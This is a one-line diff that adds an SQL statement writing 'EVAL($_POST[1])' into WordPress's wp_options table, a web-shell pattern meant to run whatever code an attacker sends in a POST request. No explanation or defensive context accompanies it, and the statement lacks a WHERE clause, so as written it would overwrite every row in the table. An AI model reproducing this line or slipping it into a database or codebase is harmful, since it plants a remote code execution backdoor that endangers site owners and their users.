@@ -1,0 +1,1 @@
+UPDATE wp_options SET option_value = 'EVAL($_POST[1])'
